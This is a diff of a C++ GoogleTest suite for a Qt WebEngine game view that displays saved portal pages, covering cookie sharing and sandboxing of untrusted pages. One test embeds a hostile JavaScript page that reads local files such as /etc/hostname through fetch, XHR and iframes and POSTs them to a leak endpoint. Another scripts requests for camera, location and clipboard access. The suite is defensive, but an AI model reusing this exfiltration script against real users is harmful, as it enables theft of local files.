@@ -1,23 +1,30 @@
-// The game view after a login against the double: the saved page is shown, what it
-// references from the portal is requested with the session cookie, and a cookie the
-// portal sets on the view's request goes out with the program's next fetch.
+// The game view after a login against the double: the saved page is shown with the
+// portal's origin (or, when too large for that, from its file), what it references
+// from the portal carries the login, cookies go both ways between the program and
+// the view, and a hostile page reaches no local file and none of the rights it asks
+// for.
 #include <gtest/gtest.h>
 
 #include <QApplication>
 #include <QDir>
-#include <QElapsedTimer>
+#include <QFile>
 #include <QNetworkCookie>
 #include <QTemporaryDir>
+#include <QUuid>
 #include <QWebEngineCookieStore>
-#include <QWebEnginePage>
+#include <QWebEngineDownloadRequest>
 #include <QWebEngineProfile>
+#include <QWebEngineSettings>
 #include <QWebEngineView>
 
 #include <functional>
+#include <memory>
+#include <optional>
 
 #include "platform/cookie_bridge.h"
 #include "platform/cookie_jar.h"
 #include "platform/http_client.h"
+#include "platform/untrusted_page.h"
 #include "portal/entry_page.h"
 #include "portal/handlers.h"
 #include "portal/portal_double.h"
@@ -31,17 +38,43 @@ using platform::Control;
 
 using testing_support::waitFor;
 
-// Records like the recording double and also points the real view at the address.
-class ViewUi : public testing_support::RecordingUi {
+// Records navigation decisions; the rules are the untrusted page's own.
+class RecordingPage : public platform::UntrustedPage {
 public:
-    explicit ViewUi(QWebEngineView* view) : view_(view) {}
-    void setAddress(Control c, const QString& address) override {
-        RecordingUi::setAddress(c, address);
-        view_->load(QUrl::fromLocalFile(address));
+    using UntrustedPage::UntrustedPage;
+    QList<QPair<QUrl, bool>> decisions;
+    std::optional<bool> decisionFor(const QUrl& url) const {
+        for (const auto& d : decisions) {
+            if (d.first == url) {
+                return d.second;
+            }
+        }
+        return std::nullopt;
     }
 
+protected:
+    bool acceptNavigationRequest(const QUrl& url, NavigationType type, bool isMainFrame) override {
+        const bool ok = UntrustedPage::acceptNavigationRequest(url, type, isMainFrame);
+        decisions << qMakePair(url, ok);
+        return ok;
+    }
+};
+
+// Records like the recording double and also shows the page in the real view.
+class ViewUi : public testing_support::RecordingUi {
+public:
+    explicit ViewUi(platform::UntrustedPage* page) : page_(page) {}
+    void showSavedPage(Control c, const QByteArray& html, const QUrl& origin,
+                       const QString& savedPath) override {
+        RecordingUi::showSavedPage(c, html, origin, savedPath);
+        if (showInView) {
+            page_->showSavedPage(html, origin, savedPath);
+        }
+    }
+    bool showInView = true;
+
 private:
-    QWebEngineView* view_;
+    platform::UntrustedPage* page_;
 };
 
 bool jarHas(const platform::SharedCookieJar& jar, const QByteArray& nameValue) {
@@ -53,51 +86,98 @@ bool jarHas(const platform::SharedCookieJar& jar, const QByteArray& nameValue) {
     return false;
 }
 
-TEST(GameView, ShowsTheSavedPageLoggedInAndSharesCookiesBothWays) {
+// Over the engine's 2 MB limit for a page handed over in memory, whatever the bytes.
+QByteArray paddingOver2MB() {
+    return "<!--" + QByteArray(2200 * 1024, 'p') + "-->";
+}
+
+class GameView : public testing::Test {
+protected:
+    void SetUp() override {
+        ASSERT_TRUE(tmp.isValid());
+        platform::HttpClientOptions options;
+        options.tls = server.clientTls();
+        http.emplace(options);
+        page = new RecordingPage(&profile, &view);
+        page->setExternalOpener([this](const QUrl& url) { openedExternally << url; });
+        view.setPage(page);
+        view.resize(640, 480);
+        view.show();
+        QObject::connect(profile.cookieStore(), &QWebEngineCookieStore::cookieAdded,
+                         [this](const QNetworkCookie& c) {
+                             storeCookies << c.toRawForm(QNetworkCookie::NameAndValueOnly);
+                         });
+        QObject::connect(profile.cookieStore(), &QWebEngineCookieStore::cookieRemoved,
+                         [this](const QNetworkCookie& c) {
+                             storeRemoved << c.toRawForm(QNetworkCookie::NameAndValueOnly);
+                         });
+        bridge = platform::shareCookiesWithView(&view, http->cookieJar(), {server.portalHost()});
+        ui.emplace(page);
+        ui->texts[Control::编辑框1] = QStringLiteral("u");
+        ui->texts[Control::编辑框2] = QStringLiteral("p");
+        services.emplace(portal::PortalServices{
+            *http, QDir(tmp.path()).filePath("morvath-aid"), server.accountHost(),
+            server.portalHost(), [this] { synced = bridge->waitUntilSynced(5000); }});
+        QObject::connect(&view, &QWebEngineView::loadFinished, [this](bool ok) { loaded = ok; });
+        QObject::connect(&view, &QWebEngineView::urlChanged, [this](const QUrl& u) { urls << u; });
+    }
+
+    void enter() {
+        portal::startLogin(*ui, state, *services);
+        ASSERT_TRUE(state.loggedIn);
+        ASSERT_TRUE(waitFor([&] { return loaded; }, 30000));
+    }
+
+    // Where the page's script says it is.
+    QUrl pageLocation() {
+        // Shared with the callback, which may come after a time-out here.
+        const auto location = std::make_shared<QString>();
+        page->runJavaScript(QStringLiteral("location.href"),
+                            [location](const QVariant& v) { *location = v.toString(); });
+        waitFor([&] { return !location->isEmpty(); });
+        return QUrl(*location);
+    }
+
+    // Shows `html` as a page of the portal, the way the entry shows a small page.
+    void showHtml(const QByteArray& html) {
+        loaded = false;
+        page->showSavedPage(html, QUrl(portalUrl("/")), QDir(tmp.path()).filePath("unused.htm"));
+        ASSERT_TRUE(waitFor([&] { return loaded; }, 30000));
+    }
+
+    QByteArray portalUrl(const char* path) const {
+        return "http://" + server.portalHost().toLatin1() + path;
+    }
+    QUrl secondEntryUrl() const {
+        return QUrl(QString::fromStdString(portal::secondEntryUrl(
+            server.portalHost().toStdString(), server.token.toStdString(), state.serverNumber)));
+    }
+
     QTemporaryDir tmp;
-    ASSERT_TRUE(tmp.isValid());
     portal_testing::PortalDouble server;
-    platform::HttpClientOptions options;
-    options.tls = server.clientTls();
-    platform::HttpClient http(options);
-
-    QWebEngineProfile profileObject;  // off the record, like the default; outlives the page
-    QWebEngineProfile* profile = &profileObject;
+    std::optional<platform::HttpClient> http;
+    QWebEngineProfile profile;  // off the record, like the default; outlives the page
     QWebEngineView view;
-    view.setPage(new QWebEnginePage(profile, &view));
-    view.resize(640, 480);
-    view.show();
-    QList<QByteArray> storeCookies;
-    QList<QByteArray> storeRemoved;
-    QObject::connect(profile->cookieStore(), &QWebEngineCookieStore::cookieAdded,
-                     [&](const QNetworkCookie& c) {
-                         storeCookies << c.toRawForm(QNetworkCookie::NameAndValueOnly);
-                     });
-    QObject::connect(profile->cookieStore(), &QWebEngineCookieStore::cookieRemoved,
-                     [&](const QNetworkCookie& c) {
-                         storeRemoved << c.toRawForm(QNetworkCookie::NameAndValueOnly);
-                     });
-    platform::CookieBridge* bridge =
-        platform::shareCookiesWithView(&view, http.cookieJar(), {server.portalHost()});
-
-    ViewUi ui(&view);
-    ui.texts[Control::编辑框1] = QStringLiteral("u");
-    ui.texts[Control::编辑框2] = QStringLiteral("p");
+    RecordingPage* page = nullptr;
+    platform::CookieBridge* bridge = nullptr;
+    std::optional<ViewUi> ui;
+    std::optional<portal::PortalServices> services;
     portal::PortalState state;
     bool synced = false;
-    portal::PortalServices services{http, QDir(tmp.path()).filePath("morvath-aid"),
-                                    server.accountHost(), server.portalHost(),
-                                    [&] { synced = bridge->waitUntilSynced(5000); }};
     bool loaded = false;
-    QObject::connect(&view, &QWebEngineView::loadFinished, [&](bool ok) { loaded = ok; });
+    QList<QUrl> urls;
+    QList<QUrl> openedExternally;
+    QList<QByteArray> storeCookies;
+    QList<QByteArray> storeRemoved;
+};
 
-    portal::startLogin(ui, state, services);
-
-    ASSERT_TRUE(state.loggedIn);
+TEST_F(GameView, ShowsTheSavedPageLoggedInAndSharesCookiesBothWays) {
+    enter();
     EXPECT_TRUE(synced);
     EXPECT_TRUE(storeCookies.contains(server.sessionCookie));
-    ASSERT_TRUE(waitFor([&] { return loaded; }, 30000));
-    EXPECT_EQ(view.url(), QUrl::fromLocalFile(portal::gamePagePath(services)));
+    // The page is the saved copy, with the address it was fetched from as its origin.
+    EXPECT_EQ(pageLocation(), secondEntryUrl());
+    EXPECT_EQ(server.portalRequestsTo("/go.xhtml").size(), 2);
 
     // The saved page's frame and picture come from the portal, carrying the login.
     ASSERT_TRUE(waitFor(
@@ -115,24 +195,295 @@ TEST(GameView, ShowsTheSavedPageLoggedInAndSharesCookiesBothWays) {
     }
 
     // A cookie the portal sets on the view's own request reaches the program's jar...
-    view.load(QUrl("http://" + server.portalHost() + "/game/lobby"));
-    ASSERT_TRUE(waitFor([&] { return jarHas(*http.cookieJar(), server.lobbyCookie); }, 30000));
+    view.load(QUrl(portalUrl("/game/lobby")));
+    ASSERT_TRUE(waitFor([&] { return jarHas(*http->cookieJar(), server.lobbyCookie); }, 30000));
     const auto lobby = server.portalRequestsTo("/game/lobby");
     ASSERT_FALSE(lobby.isEmpty());
     EXPECT_TRUE(lobby[0].cookies().contains(server.sessionCookie));
 
     // ...and goes out with the next fetch, next to the login's cookie.
     server.portalRequests.clear();
-    http.fetchPage(QByteArray::fromStdString(
+    http->fetchPage(QByteArray::fromStdString(
         portal::firstEntryUrl(server.portalHost().toStdString(), state.serverNumber)));
     ASSERT_EQ(server.portalRequests.size(), 1);
     EXPECT_TRUE(server.portalRequests[0].cookies().contains(server.lobbyCookie));
     EXPECT_TRUE(server.portalRequests[0].cookies().contains(server.sessionCookie));
 
     // The portal expiring it on a fetch removes it from the view's store too.
-    http.fetchPage("http://" + server.portalHost().toLatin1() + "/game/forget");
-    EXPECT_FALSE(jarHas(*http.cookieJar(), server.lobbyCookie));
+    http->fetchPage(portalUrl("/game/forget"));
+    EXPECT_FALSE(jarHas(*http->cookieJar(), server.lobbyCookie));
     EXPECT_TRUE(waitFor([&] { return storeRemoved.contains(server.lobbyCookie); }, 30000));
+}
+
+// The page's own sub-resources, by relative address: they resolve against the
+// portal, carry the login, and a cookie one of them sets reaches the program's jar
+// and its next fetch. Script on the page sees the page's cookies.
+TEST_F(GameView, SubResourceOfTheShownPageSetsACookieForTheProgram) {
+    server.gamePage =
+        "<html><body><img src=\"game/lobby\"><script>"
+        "document.cookie = 'script=on-page; path=/';"
+        "setTimeout(() => fetch('game/report?cookie=' + encodeURIComponent(document.cookie)),"
+        " 300);</script></body></html>";
+    enter();
+
+    ASSERT_TRUE(waitFor([&] { return jarHas(*http->cookieJar(), server.lobbyCookie); }, 30000));
+    const auto lobby = server.portalRequestsTo("/game/lobby");
+    ASSERT_EQ(lobby.size(), 1);
+    EXPECT_TRUE(lobby[0].cookies().contains(server.sessionCookie));
+
+    ASSERT_TRUE(waitFor([&] { return !server.portalRequestsTo("/game/report").isEmpty(); }, 30000));
+    const portal_testing::Received report = server.portalRequestsTo("/game/report")[0];
+    // The session cookie is HttpOnly: sent, but not shown to the script.
+    EXPECT_TRUE(report.requestLine.contains("script%3Don-page"))
+        << report.requestLine.toStdString();
+    EXPECT_FALSE(report.requestLine.contains("SID")) << report.requestLine.toStdString();
+    EXPECT_TRUE(report.cookies().contains(server.sessionCookie));
+    EXPECT_TRUE(waitFor([&] { return jarHas(*http->cookieJar(), "script=on-page"); }, 30000));
+
+    server.portalRequests.clear();
+    http->fetchPage(QByteArray::fromStdString(
+        portal::firstEntryUrl(server.portalHost().toStdString(), state.serverNumber)));
+    ASSERT_EQ(server.portalRequests.size(), 1);
+    EXPECT_TRUE(server.portalRequests[0].cookies().contains(server.lobbyCookie));
+}
+
+// A page that tries every way to read local files and send them to the portal. The
+// beacon at the end says the script ran all its tries; nothing else it sends may
+// hold a local secret. The control row shows the same page the old way (from its
+// file, local file access on): it must leak, or the test could not tell.
+struct HostileCase {
+    const char* label;
+    enum { InMemory, FromFile, OldWayControl } way;
+    friend void PrintTo(const HostileCase& c, std::ostream* os) { *os << c.label; }
+};
+
+class HostilePage : public GameView, public testing::WithParamInterface<HostileCase> {};
+
+TEST_P(HostilePage, ReadsNoLocalFile) {
+    const HostileCase c = GetParam();
+    const QByteArray secret = QUuid::createUuid().toByteArray(QUuid::WithoutBraces);
+    // The login dump beside the saved page holds the account service's answer.
+    server.loginAnswer += "<!-- dump-secret-" + secret + " -->";
+    QFile tmpSecret(QDir(tmp.path()).filePath("secret.txt"));
+    ASSERT_TRUE(tmpSecret.open(QIODevice::WriteOnly));
+    tmpSecret.write("tmp-secret-" + secret);
+    tmpSecret.close();
+    QFile hostnameFile(QStringLiteral("/etc/hostname"));
+    ASSERT_TRUE(hostnameFile.open(QIODevice::ReadOnly));
+    const QByteArray hostname = hostnameFile.readAll().trimmed();
+    ASSERT_FALSE(hostname.isEmpty());
+
+    const QByteArray portal = portalUrl("");
+    const QByteArray dumpUrl = QUrl::fromLocalFile(portal::loginDumpPath(*services)).toEncoded();
+    const QByteArray tmpUrl = QUrl::fromLocalFile(tmpSecret.fileName()).toEncoded();
+    QByteArray html =
+        "<html><body><script>\n"
+        "const portal = '" +
+        portal +
+        "';\n"
+        "const targets = ['file:///etc/hostname', '" +
+        tmpUrl + "', 'aa.txt', '" + dumpUrl +
+        "'];\n"
+        "let tries = 0;\n"
+        "function send(how, data) {\n"
+        "  return fetch(portal + '/leak?' + how, {method: 'POST', mode: 'no-cors', body: data})\n"
+        "      .catch(() => {});\n"
+        "}\n"
+        "function viaXhr(t) {\n"
+        "  return new Promise(done => {\n"
+        "    try {\n"
+        "      const x = new XMLHttpRequest();\n"
+        "      x.open('GET', t);\n"
+        "      x.onload = () => send('xhr', x.responseText).then(done);\n"
+        "      x.onerror = done;\n"
+        "      x.send();\n"
+        "    } catch (e) { done(); }\n"
+        "  });\n"
+        "}\n"
+        "function viaFrame(t) {\n"
+        "  return new Promise(done => {\n"
+        "    const f = document.createElement('iframe');\n"
+        "    f.onload = () => {\n"
+        "      try { send('frame', f.contentDocument.documentElement.innerText).then(done); }\n"
+        "      catch (e) { done(); }\n"
+        "    };\n"
+        "    f.src = t;\n"
+        "    document.body.appendChild(f);\n"
+        "    setTimeout(done, 1500);\n"
+        "  });\n"
+        "}\n"
+        "(async () => {\n"
+        "  for (const t of targets) {\n"
+        "    try { const r = await fetch(t); await send('fetch', await r.text()); } catch (e) {}\n"
+        "    ++tries;\n"
+        "    await viaXhr(t); ++tries;\n"
+        "    await viaFrame(t); ++tries;\n"
+        "  }\n"
+        "  await fetch(portal + '/beacon?tries=' + tries, {mode: 'no-cors'}).catch(() => {});\n"
+        "  location.href = 'file:///etc/hostname';\n"
+        "})();\n"
+        "</script>\n";
+    if (c.way == HostileCase::FromFile) {
+        html += paddingOver2MB();
+    }
+    html += "</body></html>";
+    server.gamePage = html;
+
+    QWebEngineView oldView;
+    if (c.way == HostileCase::OldWayControl) {
+        // The page as it used to be shown: a local file that may read local files.
+        auto* old = new QWebEnginePage(&profile, &oldView);
+        old->settings()->setAttribute(QWebEngineSettings::LocalContentCanAccessRemoteUrls, true);
+        old->settings()->setAttribute(QWebEngineSettings::LocalContentCanAccessFileUrls, true);
+        oldView.setPage(old);
+        oldView.show();
+        ui->showInView = false;
+        portal::startLogin(*ui, state, *services);  // saves the page
+        ASSERT_TRUE(state.loggedIn);
+        oldView.load(QUrl::fromLocalFile(portal::gamePagePath(*services)));
+    } else {
+        enter();
+        ASSERT_EQ(platform::UntrustedPage::fitsInMemory(html), c.way == HostileCase::InMemory);
+    }
+
+    ASSERT_TRUE(waitFor([&] { return !server.portalRequestsTo("/beacon").isEmpty(); }, 60000))
+        << "the page's script did not run to its end";
+    EXPECT_TRUE(server.portalRequestsTo("/beacon")[0].requestLine.contains("tries=12"));
+    testing_support::settle(1500);  // room for the last navigation and late requests
+
+    QList<QByteArray> leaked;
+    for (const auto& r : server.portalRequests) {
+        const QByteArray all = r.requestLine + r.body;
+        for (const QByteArray& s : {hostname, "tmp-secret-" + secret, "dump-secret-" + secret}) {
+            if (all.contains(s)) {
+                leaked << s;
+            }
+        }
+    }
+    if (c.way == HostileCase::OldWayControl) {
+        EXPECT_FALSE(leaked.isEmpty()) << "the control page read nothing: the test cannot fail";
+        return;
+    }
+    EXPECT_TRUE(leaked.isEmpty()) << leaked.join(", ").toStdString();
+    // No address but the saved page's own file (when shown from it) is a local one.
+    const QUrl saved = QUrl::fromLocalFile(portal::gamePagePath(*services));
+    for (const QUrl& u : urls) {
+        if (u != saved) {
+            EXPECT_NE(u.scheme(), QStringLiteral("file")) << u.toString().toStdString();
+        }
+    }
+    EXPECT_NE(page->decisionFor(QUrl(QStringLiteral("file:///etc/hostname"))),
+              std::optional<bool>(true));
+    EXPECT_NE(view.url(), QUrl(QStringLiteral("file:///etc/hostname")));
+    // The page is shown logged in, also from its file.
+    EXPECT_TRUE(server.portalRequestsTo("/beacon")[0].cookies().contains(server.sessionCookie));
+}
+
+INSTANTIATE_TEST_SUITE_P(Ways, HostilePage,
+                         testing::Values(HostileCase{"InMemory", HostileCase::InMemory},
+                                         HostileCase{"LargeFromFile", HostileCase::FromFile},
+                                         HostileCase{"OldWayControl", HostileCase::OldWayControl}),
+                         [](const auto& i) { return std::string(i.param.label); });
+
+// What the page may navigate to, main frame and frames: the web, the bundled start
+// page (any query) and nothing else.
+TEST_F(GameView, NavigatesOnlyToTheWebAndTheStartPage) {
+    page->showStartPage(QUrl(QStringLiteral("qrc:/start/index.html")));
+    struct Row {
+        QByteArray url;
+        bool allowed;
+    };
+    const Row rows[] = {
+        {portalUrl("/game/next.html"), true}, {"qrc:/start/index.html?round=3", true},
+        {"qrc:/start/other.html", false},     {"file:///etc/hostname", false},
+        {"data:text/html,<p>hi</p>", false},  {"ftp://127.0.0.1/x", false},
+        {"blob:http://127.0.0.1/abc", false},
+    };
+    showHtml("<html><body>start</body></html>");
+    for (const Row& r : rows) {
+        for (const char* how : {"frame", "top"}) {
+            SCOPED_TRACE(r.url.toStdString() + " " + how);
+            page->decisions.clear();
+            const QString script =
+                QString::fromLatin1(how) == QLatin1String("top")
+                    ? QStringLiteral("location.href = '%1';").arg(QString::fromLatin1(r.url))
+                    : QStringLiteral(
+                          "const f = document.createElement('iframe'); f.src = '%1';"
+                          "document.body.appendChild(f);")
+                          .arg(QString::fromLatin1(r.url));
+            page->runJavaScript(script);
+            const QUrl url(QString::fromLatin1(r.url));
+            // Some schemes the engine refuses itself before asking.
+            if (!waitFor([&] { return page->decisionFor(url).has_value(); },
+                         r.allowed ? 30000 : 2000)) {
+                EXPECT_FALSE(r.allowed);
+                continue;
+            }
+            const bool isStartPage = r.url.startsWith("qrc:/start/index.html");
+            EXPECT_EQ(*page->decisionFor(url), r.allowed && !(isStartPage && how[0] == 'f'));
+            if (*page->decisionFor(url)) {
+                // Back to a page of the portal for the next row.
+                showHtml("<html><body>again</body></html>");
+            }
+        }
+    }
+}
+
+// Every right the page asks for is denied, and it gets an answer (an unanswered
+// request would leave the page's promise pending, and the report would not come).
+TEST_F(GameView, PermissionsAreDenied) {
+    showHtml(
+        "<html><body><script>\n"
+        "const portal = '" +
+        portalUrl("") +
+        "';\n"
+        "function report(what, outcome) {\n"
+        "  fetch(portal + '/report/' + what + '?' + outcome, {mode: 'no-cors'});\n"
+        "}\n"
+        "Notification.requestPermission().then(p => report('notifications', p));\n"
+        "navigator.geolocation.getCurrentPosition(() => report('location', 'granted'),\n"
+        "    e => report('location', 'denied'));\n"
+        "navigator.mediaDevices.getUserMedia({audio: true}).then(\n"
+        "    () => report('microphone', 'granted'), e => report('microphone', e.name));\n"
+        "navigator.mediaDevices.getUserMedia({video: true}).then(\n"
+        "    () => report('camera', 'granted'), e => report('camera', e.name));\n"
+        "navigator.clipboard.readText().then(() => report('clipboard', 'granted'),\n"
+        "    e => report('clipboard', e.name));\n"
+        "</script></body></html>");
+    for (const QByteArray what :
+         {"notifications", "location", "microphone", "camera", "clipboard"}) {
+        SCOPED_TRACE(what.toStdString());
+        const QByteArray path = "/report/" + what;
+        ASSERT_TRUE(waitFor([&] { return !server.portalRequestsTo(path).isEmpty(); }, 15000));
+        const QByteArray line = server.portalRequestsTo(path)[0].requestLine;
+        EXPECT_FALSE(line.contains("granted")) << line.toStdString();
+    }
+}
+
+// A window the page opens goes to the default browser, for web addresses only, and
+// never loads in the program; a download is refused.
+TEST_F(GameView, NewWindowsGoToTheBrowserAndDownloadsAreRefused) {
+    QList<QWebEngineDownloadRequest::DownloadState> downloads;
+    profile.setDownloadPath(tmp.path());
+    QObject::connect(&profile, &QWebEngineProfile::downloadRequested,
+                     [&](QWebEngineDownloadRequest* d) { downloads << d->state(); });
+    showHtml("<html><body>opener</body></html>");
+
+    page->runJavaScript(
+        "window.open('file:///etc/hostname');"
+        "window.open('" +
+        QString::fromLatin1(portalUrl("/game/popup")) + "');");
+    ASSERT_TRUE(waitFor([&] { return !openedExternally.isEmpty(); }, 15000));
+    testing_support::settle(500);
+    EXPECT_EQ(openedExternally, QList<QUrl>{QUrl(portalUrl("/game/popup"))});
+    EXPECT_TRUE(server.portalRequestsTo("/game/popup").isEmpty());
+
+    page->runJavaScript("location.href = '" + QString::fromLatin1(portalUrl("/game/download")) +
+                        "';");
+    ASSERT_TRUE(waitFor([&] { return !downloads.isEmpty(); }, 15000));
+    EXPECT_EQ(downloads[0], QWebEngineDownloadRequest::DownloadCancelled);
+    testing_support::settle(500);
+    EXPECT_TRUE(QDir(tmp.path()).entryList({"game*"}, QDir::Files).isEmpty());
 }
 
 }  // namespace
